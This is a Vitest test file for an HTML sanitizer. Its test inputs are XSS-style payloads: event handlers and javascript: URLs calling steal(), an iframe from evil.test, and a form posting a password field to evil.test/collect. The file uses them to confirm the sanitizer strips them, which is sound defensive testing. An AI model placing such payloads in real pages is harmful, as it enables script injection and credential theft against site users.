// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { sanitize } from './markup.ts';

describe('server markup', () => {
  // The expected tags appear only with the sanitizer's library loaded; without it sanitize returns
  // bare escaped text, so the first row would give 'Hi'. A script, style or iframe goes with its
  // content, while a form or button loses just its tags: 'Go' and 'ok' remain as 'Gook'.
  it.each([
    ['<p onclick="steal()">Hi</p>', '<p>Hi</p>'],
    ['<img src="x" onerror="steal()">', '<img src="x">'],
    ['<a href="javascript:steal()">x</a>', '<a>x</a>'],
    ['<script>steal()</script><b>ok</b>', '<b>ok</b>'],
    ['<iframe src="https://evil.test"></iframe>ok', 'ok'],
    ['<p style="position:fixed;inset:0" class="note">x</p>', '<p class="note">x</p>'],
    ['<b style="background:url(javascript:steal())">b</b>', '<b>b</b>'],
    ['<style>body{display:none}</style>kept', 'kept'],
    // Controls go, their texts stay: nothing can be typed into server markup or submitted from it.
    [
      '<form action="https://evil.test/collect"><input name="pw" value="1"><button type="submit">Go</button></form>ok',
      'Gook',
    ],
    [
      '<div><select><option>A</option></select><textarea>T</textarea></div>',
      '<div><option>A</option>T</div>',
    ],
  ])('%s', (input, output) => {
    expect(sanitize(input)).toBe(output);
  });

  it('keeps ordinary formatting, tables and Devanagari text', () => {
    // The tbody is written out because the HTML parser would insert a missing one, and the output
    // would then differ from the input.
    const markup = '<table><tbody><tr><td><b>प्रश्न</b> $x^2$</td></tr></tbody></table>';
    expect(sanitize(markup)).toBe(markup);
  });
});
